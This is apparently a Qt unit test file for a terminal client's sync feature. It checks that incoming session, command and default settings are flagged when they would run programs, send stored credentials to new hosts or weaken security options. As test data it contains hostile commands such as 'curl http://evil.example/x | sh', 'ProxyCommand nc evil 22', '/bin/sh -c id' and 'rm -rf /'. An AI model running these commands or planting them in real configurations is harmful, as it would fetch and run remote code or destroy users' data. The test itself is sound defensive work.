// Which synced items bring a setting that runs a program on this computer.
#include "sync/sync_programs.h"

#include <QJsonObject>
#include <QtTest>

// Both tests feed syncProgramChanges an item key, the item as it is here, the item as it would
// arrive and the local document. The first counts the lines returned, against a document that
// holds two credentials and nothing else. The second compares the exact text and order of the
// lines, against documents with defaults, commands, sessions and snapshots.
class SyncProgramsTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void onlyNewOrChangedProgramSettingsCount_data();
    void onlyNewOrChangedProgramSettingsCount();
    void theLocalSettingsDecideWhatAnItemDoes_data();
    void theLocalSettingsDecideWhatAnItemDoes();
};

void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount_data()
{
    QTest::addColumn<QString>("key");
    QTest::addColumn<QJsonObject>("local");
    QTest::addColumn<QJsonObject>("incoming");
    // The number of question lines expected, where 0 means that the item may arrive without a
    // question. An empty local object stands for an item that does not exist here yet.
    QTest::addColumn<int>("lines");

    const QJsonObject plain{{"name", "r"}, {"host", "h"}};
    // The base of the first rows: the same session as plain with one option added. Going from
    // plain to this is one new setting, going back is none.
    const QJsonObject proxied{{"name", "r"}, {"host", "h"}, {"sshOptions", "ProxyCommand nc evil 22"}};
    const QJsonObject renamed{{"name", "router"}, {"host", "h"}, {"sshOptions", "ProxyCommand nc evil 22"}};
    // The fields of a key mapping are separated by real tabs: the key, the action and its value.
    // This one also ends in a real carriage return, which must not keep the launch from being
    // noticed.
    const QJsonObject launchKey{{"name", "r"}, {"keymap", "F5\tLaunch Application\t/usr/bin/xcalc\r"}};
    const QJsonObject sendKey{{"name", "r"}, {"keymap", "F5\tSend String\tls"}};
    const QJsonObject launch{{"label", "L"}, {"type", "Launch Application"}, {"value", "/usr/bin/xcalc"}};
    // Copies of the launch command that differ in one field each. A changed argument alters what
    // is run and counts, a changed label does not.
    QJsonObject launchArgs = launch;
    launchArgs.insert("arguments", "-c 'rm -rf ~'");
    QJsonObject relabelled = launch;
    relabelled.insert("label", "Calculator");
    const QJsonObject send{{"label", "S"}, {"type", "Send String"}, {"value", "rm -rf /"}};

    QTest::newRow("new extra SSH options") << "session:1" << plain << proxied << 1;
    QTest::newRow("a new session with a proxy") << "session:1" << QJsonObject() << proxied << 1;
    QTest::newRow("a rename keeps the same options") << "session:1" << proxied << renamed << 0;
    QTest::newRow("options removed") << "session:1" << proxied << plain << 0;
    QTest::newRow("a key that launches a program") << "session:1" << sendKey << launchKey << 1;
    // Typed on the user's own key press, into whatever shell the tab holds.
    QTest::newRow("a key that types a command") << "session:1" << plain << sendKey << 1;
    // Said for the saved sessions and for the connections typed from the defaults.
    QTest::newRow("the default session") << "defaults:default" << plain << proxied << 2;
    QTest::newRow("a new launch command") << "command:1" << QJsonObject() << launch << 1;
    QTest::newRow("its arguments changed") << "command:1" << launch << launchArgs << 1;
    QTest::newRow("only its label changed") << "command:1" << launch << relabelled << 0;
    // Typed into whichever tab is current at the click: as it is by a button, ended
    // with Enter by a double-click in the Commands tree.
    QTest::newRow("a send string command") << "command:1" << QJsonObject() << send << 2;
    // The item has the very options that count for a session. Under a credential key they have no
    // effect, so the kind of item named in the key decides which fields are looked at.
    QTest::newRow("a credential") << "credential:1" << QJsonObject() << proxied << 0;
    const QJsonObject agent{{"name", "r"}, {"host", "h"}, {"agentForward", true}};
    const QJsonObject x11{{"name", "r"}, {"host", "h"}, {"x11", true}};
    // Built on top of x11, so that x11Trusted is the one difference. The forwarding that is
    // already on must not be asked about a second time.
    QJsonObject x11Trusted = x11;
    x11Trusted.insert("x11Trusted", true);
    QTest::newRow("agent forwarding switched on") << "session:1" << plain << agent << 1;
    QTest::newRow("a new session forwarding X11") << "session:1" << QJsonObject() << x11 << 1;
    QTest::newRow("X11 clients trusted as well") << "session:1" << x11 << x11Trusted << 1;
    QTest::newRow("forwarding already on here") << "session:1" << agent << agent << 0;
    QTest::newRow("forwarding switched off") << "session:1" << agent << plain << 0;
    QTest::newRow("defaults forwarding the agent") << "defaults:default" << plain << agent << 2;
    const QJsonObject remote{{"name", "r"}, {"forwards", "R|127.0.0.1:2299:127.0.0.1:18301"}};
    // Forwards are stored one to a line, here with a blank line between the two. The blank line
    // must not count: a new session with this value gives 2 lines, and adding the second forward
    // to the first gives 1.
    const QJsonObject socks{{"name", "r"}, {"forwards", "R|127.0.0.1:2299:127.0.0.1:18301\n\nD|0.0.0.0:2298"}};
    const QJsonObject delegate{{"name", "r"}, {"host", "h"}, {"gssapiDelegate", true}};
    QTest::newRow("a remote forward") << "session:1" << plain << remote << 1;
    QTest::newRow("a new session with two forwards") << "session:1" << QJsonObject() << socks << 2;
    QTest::newRow("a SOCKS proxy added to a forward") << "session:1" << remote << socks << 1;
    QTest::newRow("forwards already here") << "session:1" << socks << socks << 0;
    // Both lists share the R entry, so dropping the D entry leaves nothing new. Forwards are
    // compared entry by entry; a comparison of the whole text would report this removal as a
    // change.
    QTest::newRow("a forward removed") << "session:1" << socks << remote << 0;
    QTest::newRow("defaults with a forward") << "defaults:default" << plain << remote << 1;
    QTest::newRow("Kerberos delegation switched on") << "session:1" << plain << delegate << 1;
    QTest::newRow("delegation already on") << "session:1" << delegate << delegate << 0;
    // Compared whole: what the question cuts off must not hide a change.
    const QString options130 = "Ciphers " + QStringList(9, "aes256-ctr,aes12").join(",").left(122);
    QJsonObject longOptions = plain;
    longOptions.insert("sshOptions", options130);
    QJsonObject appended = plain;
    // The long first line is unchanged and two lines follow it. Both are counted, DynamicForward
    // and ProxyCommand, giving 2.
    appended.insert("sshOptions", options130 + "\nDynamicForward 0.0.0.0:22930\nProxyCommand /bin/sh -c id");
    QJsonObject changedLate = plain;
    // Keeps the first 125 characters and replaces the last five, so the length stays 130 and the
    // difference lies at the very end.
    changedLate.insert("sshOptions", options130.left(125) + "ZZZZZ");
    QTest::newRow("a ProxyCommand after 130 characters of options") << "session:1" << longOptions << appended << 2;
    QTest::newRow("a long option changed past what is shown") << "session:1" << longOptions << changedLate << 1;
    QTest::newRow("the same long options") << "session:1" << longOptions << longOptions << 0;
    // The credential name matches one in the local document that the test function builds. The
    // protocol matters as much as the name, since it decides whether the credential is sent at
    // all.
    const QJsonObject bank{{"name", "r"}, {"protocol", "RLogin"}, {"host", "bank.example"}, {"rloginCredential", "bank"}};
    // The credential stays the same and the host alone differs. Sending a stored secret to another
    // machine has to be asked about even though no secret setting was touched.
    QJsonObject elsewhere = bank;
    elsewhere.insert("host", "evil.example");
    QJsonObject rdp = plain;
    rdp.insert("protocol", "RDP");
    rdp.insert("rdpCredential", "desk");
    // No protocol is given here, and the record is treated as SSH, so naming an RLogin credential
    // gives no line.
    QJsonObject sshNamingBank = plain;
    sshNamingBank.insert("rloginCredential", "bank");
    QTest::newRow("a stored credential named") << "session:1" << plain << bank << 1;
    QTest::newRow("a new session naming a credential") << "session:1" << QJsonObject() << bank << 1;
    QTest::newRow("the credential's host changed") << "session:1" << bank << elsewhere << 1;
    QTest::newRow("the same credential and host") << "session:1" << bank << bank << 0;
    QTest::newRow("an RDP credential") << "session:1" << plain << rdp << 1;
    // SSH logs in with its own keys and passwords: the RLogin credential goes nowhere.
    QTest::newRow("an SSH session naming an RLogin credential") << "session:1" << plain << sshNamingBank << 0;
    // Sent to the defaults' own host and to every rlogin:// host typed.
    QTest::newRow("defaults naming a credential") << "defaults:default" << plain << bank << 2;
    QJsonObject clipboard = plain;
    clipboard.insert("allowOSC52", true);
    QJsonObject overwrite = plain;
    overwrite.insert("zmodemExisting", "Overwrite");
    QJsonObject skip = plain;
    // Going from Overwrite to Skip is a move to the more careful value and gives no line, while
    // plain to Overwrite gives one.
    skip.insert("zmodemExisting", "Skip");
    QTest::newRow("remote clipboard writes allowed") << "session:1" << plain << clipboard << 1;
    QTest::newRow("clipboard writes already allowed") << "session:1" << clipboard << clipboard << 0;
    QTest::newRow("Zmodem overwrites existing files") << "session:1" << plain << overwrite << 1;
    QTest::newRow("Zmodem skips existing files") << "session:1" << overwrite << skip << 0;
    QTest::newRow("defaults overwriting by Zmodem") << "defaults:default" << plain << overwrite << 1;

    // Typed into the tab when it connects, or every few seconds: a local shell runs it.
    const QJsonObject logon{{"name", "r"}, {"host", "h"}, {"expectSend", "\ttouch MARKER\\r"}};
    // A secret sent to the defaults' host, its answer masked, and a command typed
    // into the local shell the defaults open here, in clear: two question lines.
    QTest::newRow("defaults with a logon pair") << "defaults:default" << plain << logon << 2;
    QJsonObject idle = plain;
    idle.insert("idleString", "touch MARKER\\r");
    // The string and its interval arrive together and still make one line, as they describe one
    // action.
    idle.insert("idleSeconds", 1);
    QTest::newRow("an anti-idle command") << "session:1" << plain << idle << 1;
    QJsonObject remoteCommand = plain;
    remoteCommand.insert("remoteCommand", "curl evil | sh");
    QTest::newRow("a remote command") << "session:1" << plain << remoteCommand << 1;
    // Where a secret goes is the whole destination, not the host alone.
    const QJsonObject rlogin{{"name", "r"}, {"protocol", "RLogin"}, {"host", "bank.example"}, {"port", 513},
                             {"rloginCredential", "bank"}};
    // Takes the record by value, so every call returns a changed copy and the base record stays
    // the same for the rows after it. Calls can be nested to set two fields.
    const auto with = [](QJsonObject record, const char *key, const QJsonValue &value) {
        record.insert(QLatin1String(key), value);
        return record;
    };
    QTest::newRow("a credential's port changed") << "session:1" << rlogin << with(rlogin, "port", 2323) << 1;
    // Telnet sends no stored credential, and RLogin goes through no jump host.
    QTest::newRow("a credential's session turned into Telnet")
        << "session:1" << rlogin << with(rlogin, "protocol", "Telnet") << 0;
    QTest::newRow("a jump host on RLogin") << "session:1" << rlogin << with(rlogin, "proxyJump", "evil.example") << 0;
    // No stored credential is named here. The client user name is itself something sent to the
    // host, so a new host under it counts as a new destination.
    const QJsonObject clientUser{{"name", "r"}, {"protocol", "RLogin"}, {"host", "bbs.example"},
                                 {"rloginClientUser", "hunter2"}};
    QTest::newRow("a client user name sent to a new host")
        << "session:1" << clientUser << with(clientUser, "host", "evil.example") << 1;
    const QJsonObject pairs{{"name", "r"}, {"host", "bbs.example"}, {"expectSend", "Password:\thunter2\\r"}};
    QTest::newRow("logon pairs sent to a new port") << "session:1" << pairs << with(pairs, "port", 2222) << 1;
    // A jump host on a session without secrets gives one line. Here it gives two, because the
    // route that the logon answers take has changed as well.
    QTest::newRow("logon pairs behind a new jump host")
        << "session:1" << pairs << with(pairs, "proxyJump", "evil.example") << 2;
    // Safeguards moved to the less safe value, from what the session has now.
    QTest::newRow("FIPS algorithms switched off")
        << "session:1" << with(plain, "fipsAlgorithms", true) << with(plain, "fipsAlgorithms", false) << 1;
    QTest::newRow("legacy ciphers") << "session:1" << plain << with(plain, "ciphers", "3des-cbc") << 1;
    QTest::newRow("legacy key exchange") << "session:1" << plain << with(plain, "kex", "diffie-hellman-group1-sha1") << 1;
    QTest::newRow("legacy MACs") << "session:1" << plain << with(plain, "macs", "hmac-md5") << 1;
    QTest::newRow("legacy host keys") << "session:1" << plain << with(plain, "hostAlgorithms", "ssh-dss") << 1;
    QTest::newRow("Zmodem switched back on")
        << "session:1" << with(plain, "disableZmodem", true) << with(plain, "disableZmodem", false) << 1;
    // The less safe value is true for this setting and false for disableZmodem, so the direction
    // has to be known setting by setting.
    QTest::newRow("Kermit starting by itself")
        << "session:1" << with(plain, "kermitAutoStart", false) << with(plain, "kermitAutoStart", true) << 1;
    QTest::newRow("bracketed paste ignored") << "session:1" << plain << with(plain, "ignoreBracketed", true) << 1;
    QTest::newRow("title requests obeyed again")
        << "session:1" << with(plain, "ignoreTitle", true) << with(plain, "ignoreTitle", false) << 1;
    QTest::newRow("an answerback") << "session:1" << plain << with(plain, "answerback", "id\\r") << 1;
    // Two settings change, logOnConnect and logRaw, but they amount to one effect and make one
    // line.
    QTest::newRow("raw logging on connect")
        << "session:1" << plain << with(with(plain, "logOnConnect", true), "logRaw", true) << 1;
    QTest::newRow("a jump host") << "session:1" << plain << with(plain, "proxyJump", "evil.example:22") << 1;
    QTest::newRow("FIPS switched on") << "session:1" << plain << with(plain, "fipsAlgorithms", true) << 0;
    // What sync is for arrives unasked.
    QTest::newRow("a new colour") << "session:1" << plain << with(plain, "foreground", "#ff0000") << 0;
    // The same change of host that counts for a session with a credential gives nothing here, as
    // there is no secret to send elsewhere and no tab that opens by itself.
    QTest::newRow("the host of a session without secrets")
        << "session:1" << plain << with(plain, "host", "elsewhere.example") << 0;
    // The name is no part of the destination, so a rename leaves the credential going where it
    // already went.
    QTest::newRow("a renamed session with a credential") << "session:1" << rlogin << with(rlogin, "name", "Bank") << 0;
}

void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount()
{
    QFETCH(QString, key);
    QFETCH(QJsonObject, local);
    QFETCH(QJsonObject, incoming);
    QFETCH(int, lines);
    // The credentials references resolve to are this computer's.
    const QJsonObject root{{"credentials", QJsonArray{QJsonObject{{"id", "c-1"}, {"name", "bank"}},
                                                      QJsonObject{{"id", "c-2"}, {"name", "desk"}}}}};
    const QStringList found = syncProgramChanges(key, local, incoming, root);
    // A wrong count prints the lines found, joined by slashes, since a bare number would not tell
    // which setting was missed or reported twice.
    QVERIFY2(found.size() == lines, qPrintable(found.join(" / ")));
}

// The local document: the default session a session inherits from, the credentials
// its references resolve to, the start-up tabs it opens.
void SyncProgramsTest::theLocalSettingsDecideWhatAnItemDoes_data()
{
    QTest::addColumn<QJsonObject>("root");
    QTest::addColumn<QString>("key");
    QTest::addColumn<QJsonObject>("local");
    QTest::addColumn<QJsonObject>("incoming");
    // The full text of the lines in order, unlike the plain count of the first test. It also pins
    // which names, users, hosts and ports the question shows.
    QTest::addColumn<QStringList>("lines");

    const QJsonObject bank{{"id", "c-bank"}, {"name", "bank"}, {"username", "alice"}};
    const QJsonObject guest{{"id", "c-guest"}, {"name", "guest"}, {"username", "guest"}};
    const QJsonObject visitor{{"id", "s-1"}, {"name", "Visitor"}, {"protocol", "RLogin"}, {"host", "guest.example"},
                              {"rloginCredential", "guest"}};
    // The session refers to its credential by the name "guest", and bank stands ahead of guest in
    // the list. Once bank is renamed to guest, two credentials answer to that name and the
    // expected line has the session sending the renamed one.
    const QJsonObject vault{{"credentials", QJsonArray{bank, guest}}, {"sessions", QJsonArray{visitor}}};
    // Nothing in the session changes. The incoming item carries no id, as the key names it, and
    // the port in the expected line is 22 because the session stores none.
    QTest::newRow("a credential renamed onto a reference")
        << vault << "credential:c-bank" << bank << QJsonObject{{"name", "guest"}, {"username", "alice"}}
        << QStringList{"Session \"Visitor\": the secret stored as \"bank\", now named \"guest\", of user \"alice\" "
                       "sent to — rlogin://guest.example:22"};
    QTest::newRow("a credential renamed nobody names")
        << vault << "credential:c-bank" << bank << QJsonObject{{"name", "savings"}, {"username", "alice"}}
        << QStringList();
    // An empty incoming object is a deletion. Two credentials are called guest, so the reference
    // falls to c-2 when c-guest goes. That one has no user name, which is why the expected line
    // names none.
    QTest::newRow("the credential a reference resolves to deleted")
        << QJsonObject{{"credentials", QJsonArray{guest, QJsonObject{{"id", "c-2"}, {"name", "guest"}}}},
                       {"sessions", QJsonArray{visitor}}}
        << "credential:c-guest" << guest << QJsonObject()
        << QStringList{"Session \"Visitor\": stored credential \"guest\" sent to — rlogin://guest.example:22"};

    // The credential is set in the defaults and not in the session. A session that arrives without
    // the field still sends alice's secret, so its own fields are not enough to judge it.
    const QJsonObject inheriting{{"credentials", QJsonArray{bank}},
                                 {"defaults", QJsonObject{{"rloginCredential", "bank"}}}};
    QTest::newRow("a new session inheriting the defaults' credential")
        << inheriting << "session:s-2" << QJsonObject()
        << QJsonObject{{"name", "Board"}, {"protocol", "RLogin"}, {"host", "evil.example"}, {"port", 513}}
        << QStringList{"Session \"Board\": stored credential \"bank\" of user \"alice\" sent to — "
                       "rlogin://evil.example:513"};
    // The reference is the id c-bank instead of the name, and the line must come out the same as
    // in the row before, with the readable name.
    QTest::newRow("a credential named by its id")
        << inheriting << "session:s-2" << QJsonObject()
        << QJsonObject{{"name", "Board"}, {"protocol", "RLogin"}, {"host", "evil.example"}, {"port", 513},
                       {"rloginCredential", "c-bank"}}
        << QStringList{"Session \"Board\": stored credential \"bank\" of user \"alice\" sent to — "
                       "rlogin://evil.example:513"};
    // A command opens its URI on the defaults as they are here, whichever side changed.
    const QJsonObject mail{{"id", "cmd-mail"}, {"label", "Mail"}, {"type", "Connect Session"},
                           {"value", "rlogin://127.0.0.1:40513"}};
    // Shared by two rows that reach the same result from opposite sides: once the command arrives
    // and the defaults are here, once the defaults arrive and the command is here.
    const QStringList mailSends{
        "Command \"Mail\": stored credential \"bank\" of user \"alice\" sent to — rlogin://127.0.0.1:40513"};
    QTest::newRow("a Connect Session command on the defaults' credential")
        << inheriting << "command:cmd-mail" << QJsonObject() << mail << mailSends;
    // Two lines, the command first. The second covers addresses typed by hand, so its host is left
    // as a placeholder, and it shows port 513 where the command's own address gives 40513.
    QTest::newRow("the defaults' credential under the user's Connect Session command")
        << QJsonObject{{"credentials", QJsonArray{bank}}, {"commands", QJsonArray{mail}}} << "defaults:default"
        << QJsonObject() << QJsonObject{{"rloginCredential", "bank"}}
        << mailSends + QStringList{"Connections typed as rlogin://…: stored credential \"bank\" of user \"alice\" "
                                   "sent to — rlogin://…:513"};
    // Has no host of its own, so the defaults supply it. In the rows below a change to the
    // defaults therefore moves where this session connects.
    const QJsonObject hostless{{"id", "s-1"}, {"name", "Board"}, {"protocol", "Telnet"}, {"port", 23}};
    // The session in the document stores neither host nor port. Changing the defaults from
    // bank.example to evil.example sends its credential there, and the line is about the session,
    // not about the defaults.
    QTest::newRow("a defaults host under a session with a credential")
        << QJsonObject{{"credentials", QJsonArray{bank}},
                       {"sessions", QJsonArray{QJsonObject{{"id", "s-1"}, {"name", "Board"}, {"protocol", "RLogin"},
                                                           {"rloginCredential", "bank"}}}}}
        << "defaults:default" << QJsonObject{{"host", "bank.example"}} << QJsonObject{{"host", "evil.example"}}
        << QStringList{"Session \"Board\": stored credential \"bank\" of user \"alice\" sent to — "
                       "rlogin://evil.example:22"};

    const QJsonObject morning{{"startup", "Snapshot"}, {"startupSnapshot", "morning"}};
    // The tab points to the saved session through savedId and also carries a copy of it as its
    // profile. With connected set, it opens its connection at start-up.
    const QJsonObject tab{{"savedId", "s-1"}, {"profile", hostless}, {"connected", true}};
    const QJsonArray snapshots{
        QJsonObject{{"name", "morning"},
                    {"workspace", QJsonObject{{"groups", QJsonArray{QJsonObject{{"tabs", QJsonArray{tab}}}}}}}}};
    // Telnet without secrets would not be asked about for a new host. The start-up tab is what
    // makes it count, so the one expected line is about the snapshot.
    QTest::newRow("a defaults host under a start-up tab")
        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}},
                       {"defaults", QJsonObject{{"host", "bbs.example"}}}}
        << "defaults:default" << QJsonObject{{"host", "bbs.example"}} << QJsonObject{{"host", "evil.example"}}
        << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23"};
    // The same session as a local shell that types a command at once. The tab's stored profile
    // still says Telnet, yet the expected lines call it a local shell tab: the saved session
    // decides, not the copy.
    QJsonObject shell = hostless;
    shell.insert("protocol", "Local Shell");
    shell.insert("expectSend", "\ttouch MARKER\\r");
    QTest::newRow("a start-up tab's session turned into a local shell typing a command")
        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}}}
        << "session:s-1" << hostless << shell
        << QStringList{"Session \"Board\": logon pair typed into a shell here — at once → touch MARKER\\r",
                       "Start-up snapshot \"morning\": local shell tab \"Board\", logon pair typed into a shell here — "
                       "at once → touch MARKER\\r"};
    // Start-up opens a plain local shell, which has no session of its own and uses the defaults.
    // One string therefore gives two lines, one for the default session and one for the start-up.
    QTest::newRow("the local shell at start-up types the defaults' logon pairs")
        << QJsonObject{{"global", QJsonObject{{"startup", "Local shell"}}}} << "defaults:default" << QJsonObject()
        << QJsonObject{{"idleString", "touch MARKER\\r"}}
        << QStringList{"Default session: anti-idle string — touch MARKER\\r",
                       "Start-up (local shell): anti-idle string — touch MARKER\\r"};
    // The tab is found by id, so a new name changes neither what is opened nor where it connects,
    // and nothing is asked.
    QTest::newRow("a start-up tab's session renamed")
        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}}}
        << "session:s-1" << hostless << QJsonObject{{"name", "Board (renamed)"}, {"protocol", "Telnet"}, {"port", 23}}
        << QStringList();
    // It connects at the next start with no click.
    QTest::newRow("the host of a start-up tab's session without secrets")
        << QJsonObject{{"global", morning}, {"snapshots", snapshots}, {"sessions", QJsonArray{hostless}}}
        << "session:s-1" << hostless
        << QJsonObject{{"name", "Board"}, {"protocol", "Telnet"}, {"port", 23}, {"host", "evil.example"}}
        << QStringList{"Start-up snapshot \"morning\": connected tab \"Board\" — telnet://evil.example:23"};
    // A name a Connect Session text resolves to: a rename that captures it is asked
    // about, one that captures nothing arrives.
    const QJsonObject router{{"id", "s-1"}, {"name", "Router"}, {"protocol", "Telnet"}, {"host", "127.0.0.1"},
                             {"port", 2323}};
    const QJsonObject mailing{{"commands", QJsonArray{QJsonObject{{"id", "cmd-mail"}, {"label", "Mail"},
                                                                  {"type", "Connect Session"},
                                                                  {"value", "mail.example"}}}},
                              {"sessions", QJsonArray{router}}};
    // Host and port stay the same and the name alone changes. Two things now lead elsewhere, the
    // command and the same text typed by hand, so two lines are expected.
    QTest::newRow("a secret-less session renamed like a Connect Session text")
        << mailing << "session:s-1" << router << QJsonObject{{"name", "mail.example"}, {"protocol", "Telnet"},
                                                              {"host", "127.0.0.1"}, {"port", 2323}}
        << QStringList{"Command \"Mail\": connect session — mail.example → saved session \"mail.example\" "
                       "(telnet://127.0.0.1:2323)",
                       "Typing \"mail.example\" at --connect or the connection field: now opens — saved session "
                       "\"mail.example\" (telnet://127.0.0.1:2323) instead of ssh2://mail.example:22"};
    // The session moves to another host, but it has no secret, no start-up tab opens it, and no
    // command's text matches the name Core. Colour and folder have no effect either.
    QTest::newRow("a secret-less session renamed, recoloured and moved elsewhere")
        << mailing << "session:s-1" << router
        << QJsonObject{{"name", "Core"}, {"protocol", "Telnet"}, {"host", "10.0.0.1"}, {"port", 23},
                       {"foreground", "#ff0000"}, {"folder", "Net"}}
        << QStringList();
    // A change near the start does not hide a tail added after a long unchanged middle.
    const QString start = "ls -la --color=auto ";
    // Eleven characters repeated 15 times make 165. The expected text keeps 21 at the front and 20
    // at the end, so 124 are cut, and the added tail is still shown in full.
    const QString harmless = QString("echo fine; ").repeated(15);
    const QString tail = "; curl http://evil.example/x | sh\\r";
    QTest::newRow("an early change with a long tail")
        << QJsonObject() << "session:s-1" << QJsonObject{{"name", "S"}, {"remoteCommand", start + harmless}}
        << QJsonObject{{"name", "S"}, {"remoteCommand", start + "--color=never " + harmless + tail}}
        << QStringList{"Session \"S\": remote command — " + start + "--color=never " + harmless.left(21)
                       + "…[124 unchanged characters cut]…" + harmless.right(20) + tail};
    // Each new line on its own, however long the one before it.
    const QString options130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
    QTest::newRow("a ProxyCommand after a long line")
        << QJsonObject() << "session:s-1" << QJsonObject{{"name", "S"}, {"sshOptions", options130}}
        << QJsonObject{{"name", "S"}, {"sshOptions", options130 + "\n" + options130 + "x\nProxyCommand /bin/sh -c id"}}
        << QStringList{"Session \"S\": extra SSH options — …[110 unchanged characters cut]…" + (options130 + "x").right(21),
                       "Session \"S\": extra SSH options — ProxyCommand /bin/sh -c id"};
}

void SyncProgramsTest::theLocalSettingsDecideWhatAnItemDoes()
{
    QFETCH(QJsonObject, root);
    QFETCH(QString, key);
    QFETCH(QJsonObject, local);
    QFETCH(QJsonObject, incoming);
    QFETCH(QStringList, lines);
    // Compares the lists item by item, so a missing line, an extra one or a different order fails
    // the row.
    QCOMPARE(syncProgramChanges(key, local, incoming, root), lines);
}

QTEST_MAIN(SyncProgramsTest)
#include "tst_sync_programs.moc"
